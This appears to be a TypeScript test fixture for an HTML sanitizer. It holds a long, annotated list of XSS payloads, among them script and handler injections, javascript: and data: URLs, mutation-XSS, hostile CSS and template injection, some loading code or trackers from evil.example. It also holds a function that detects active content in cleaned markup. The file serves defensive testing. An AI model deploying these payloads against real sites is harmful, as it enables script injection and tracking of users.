/** Markup an attacker would put in a description, a comment or a server message. */

const scripts = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<script/xss src="//evil.example/x.js"></script>',
  '<<script>alert(1)//<</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<script>/*</script><script>alert(1)//*/</script>',
];

/**
 * One idea in many spellings: upper case, character references in the value, missing quotes, a
 * slash in place of the space. The HTML parser turns these into plain lower-case `on…` attributes,
 * so a check of the parsed tree sees them alike. The last entry differs: stray quotes close the
 * image early and a script element follows.
 */
const handlers = [
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<img src=x onerror="&#97;lert(1)">',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">survol</div>',
  '<p onclick=alert(1)>clic</p>',
  '<a href="#" onfocus=alert(1) autofocus>x</a>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea autofocus onfocus=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ" onload="alert(1)"></iframe>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<div/onmouseover=alert(1)>x</div>',
  '<img """><script>alert(1)</script>">',
];

/**
 * Addresses that run or load something. Several hide the scheme from a plain text comparison, with
 * mixed case, a leading space, a tab inside the word, or `&colon;` for the colon, all of which a
 * browser undoes. Two of the frames are near misses of an accepted video address: one has a longer
 * host name, the other uses http.
 */
const urls = [
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe src="https://evil.example/embed/abcdefgh"></iframe>',
  '<iframe src="https://www.youtube.com.evil.example/embed/abcdefgh"></iframe>',
  '<iframe src="http://www.youtube.com/embed/abcdefgh"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="javascript:alert(1)"><button>go</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="https://evil.example/">',
  '<link rel="import" href="https://evil.example/x.html">',
  '<isindex action="javascript:alert(1)" type=image>',
  '<area href="javascript:alert(1)">',
  '<img src="javascript:alert(1)">',
  '<img srcset="javascript:alert(1) 1x">',
];

/**
 * SVG and MathML follow parsing rules of their own. Not every entry needs script to do harm: one
 * carries a style that hides the application, another is a huge fixed picture that covers the
 * page.
 */
const svgAndMath = [
  '<svg><script>alert(1)</script></svg>',
  '<svg onload=alert(1)><circle r=1 /></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text y=20>x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><style>ion-app{display:none}</style></svg>',
  '<svg width="100000" height="100000" style="position:fixed;inset:0"><rect fill="white"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
];

/**
 * Many of these change meaning when parsed under other rules or a second time. In the first, a
 * parser with scripting off sees an image tag inside a `title` value; with scripting on, the
 * quoted `</noscript>` ends the element and the image becomes real. The entries with
 * `name="cookie"` or `name="getElementById"` work differently: named elements can shadow
 * properties of a form or of the document.
 */
const mutations = [
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src>">',
  '<a title="<iframe src=javascript:alert(1)></iframe>">x</a>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<title><img src=x onerror=alert(1)></title>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<div id="x"><img name="attributes"><img name="innerHTML"></div>',
  '<form id="document"><input name="cookie"></form>',
  '<img name="getElementById">',
  '<iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ"><img src=x onerror=alert(1)></iframe>',
];

/**
 * No script is needed here: these hide, cover, resize or fetch. Some begin with a property from
 * the kept list, such as `text-align: center; position: fixed`, so looking at the first
 * declaration alone would miss the second.
 */
const styles = [
  '<style>ion-app{display:none!important}</style>',
  '<style>@import url(https://evil.example/x.css);</style>',
  '<style>body{background:url(https://evil.example/track)}</style>',
  '<STYLE>*{visibility:hidden}</STYLE>',
  '<style>/**/ion-content{opacity:0}</style><p>texte</p>',
  '<div><style>.x{}</style></div>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<p style="position:fixed;inset:0;background:white;z-index:99999">voile</p>',
  '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh">voile</div>',
  '<p style="display:none">caché</p>',
  '<p style="background:url(https://evil.example/track)">x</p>',
  '<p style="background-image: url(&quot;https://evil.example/t&quot;)">x</p>',
  '<p style="color: red; background: url(//evil.example/t)">x</p>',
  '<p style="color: expression(alert(1))">x</p>',
  '<p style="width: expression(alert(1))">x</p>',
  '<p style="color: u\\72l(//evil.example/t)">x</p>',
  '<p style="color: red; @import \'//evil.example/x.css\'">x</p>',
  '<p style="-moz-binding: url(//evil.example/x.xml#x)">x</p>',
  '<p style="behavior: url(x.htc)">x</p>',
  '<p style="font-size: 500px">géant</p>',
  '<p style="transform: scale(100)">x</p>',
  '<p style="margin-top: -9999px">x</p>',
  '<p style="color: var(--ion-background-color)">x</p>',
  '<p style="cursor: url(//evil.example/c.cur), auto">x</p>',
  '<p style="text-align: center; position: fixed">x</p>',
  '<p style="color: red !important; z-index: 9">x</p>',
  '<p style="content: url(//evil.example/i.png)">x</p>',
  '<p style="list-style: url(//evil.example/i.png)">x</p>',
  '<p style="color: /* */ red">x</p>',
  '<img src="x" style="position:fixed;top:0;left:0;width:100%;height:100%">',
];

/**
 * Plain text to an HTML parser, but code to a template engine; `{{ 7*7 }}` would show as 49 if
 * evaluated. Single quotes keep `${alert(1)}` literal here. `activeParts` looks at elements and
 * attributes, so it does not report braces left in text.
 */
const templates = [
  '{{constructor.constructor("alert(1)")()}}',
  '<p>{{ 7*7 }}</p>',
  '<div ng-app>{{$on.constructor("alert(1)")()}}</div>',
  '${alert(1)}',
  '<p [innerHTML]="x" (click)="alert(1)">x</p>',
  '<p *ngIf="true">x</p>',
  '<%= 7*7 %>',
  '#{alert(1)}',
];

/** Script, handlers, script and data addresses, SVG and MathML, mutation tricks, styles, templates. */
export const HOSTILE_MARKUP: readonly string[] = [
  ...scripts,
  ...handlers,
  ...urls,
  ...svgAndMath,
  ...mutations,
  ...styles,
  ...templates,
];

/** The style properties a kept `style` attribute may set. */
const KEPT_PROPERTIES = new Set([
  'text-align',
  'color',
  'font-weight',
  'text-decoration',
  'text-decoration-line',
]);

/**
 * What in a container of cleaned markup could run, fetch, restyle or cover the page; empty when
 * nothing could.
 */
export function activeParts(container: Element): string[] {
  const found: string[] = [];
  const forbidden = 'script, style, link, object, embed, meta, base, form, input, button, svg, math';
  // Only descendants are searched, never the container itself. A forbidden element is reported by
  // its tag alone, whatever it holds.
  for (const element of container.querySelectorAll(forbidden)) {
    found.push(`<${element.localName}>`);
  }
  // This pass visits forbidden elements again for their attributes, so one element can give
  // several entries: `<svg onload=alert(1)>` yields both `<svg>` and `onload=alert(1)`.
  for (const element of container.querySelectorAll('*')) {
    for (const { name, value } of [...element.attributes]) {
      // Browsers drop tabs and line breaks inside an address, so they are removed before the
      // scheme is compared. The parser has already decoded references: `jav&#x09;ascript:alert(1)`
      // arrives with a real tab and becomes `javascript:alert(1)`.
      const address = value.replace(/[\s\p{Cc}]/gu, '').toLowerCase();
      if (name.startsWith('on') || name === 'srcdoc' || name === 'formaction') {
        found.push(`${name}=${value}`);
      } else if (
        /^(javascript|vbscript|data):/.test(address) &&
        !(name === 'src' && element.localName === 'img')
      ) {
        // An image's `src` is exempt because browsers load it as a picture and do not run it; the
        // same address in a link's `href` is reported.
        found.push(`${name}=${value}`);
      } else if (name === 'style') {
        // The filter drops the blank piece after a closing semicolon, which would otherwise count
        // as an unknown property.
        for (const declaration of value.split(';').filter((d) => d.trim())) {
          const property = declaration.split(':')[0].trim().toLowerCase();
          // A kept property can still carry a bad value, so the whole declaration is searched too.
          // The backslash is refused because CSS escapes can spell a word without its letters:
          // `u\72l(` means `url(`.
          if (!KEPT_PROPERTIES.has(property) || /url|expression|import|\\/i.test(declaration)) {
            // The full attribute is added once per refused declaration, so
            // `position:fixed;inset:0` gives two equal entries.
            found.push(`style=${value}`);
          }
        }
      }
    }
  }
  for (const frame of container.querySelectorAll('iframe')) {
    const src = frame.getAttribute('src') ?? '';
    // The pattern is tied to the start and wants the path right after the host, so http and a host
    // that merely begins like an accepted one both fail.
    if (!/^https:\/\/(www\.youtube(-nocookie)?\.com\/embed|player\.vimeo\.com\/video)\//.test(src)) {
      found.push(`iframe src=${src}`);
    }
  }
  return found;
}
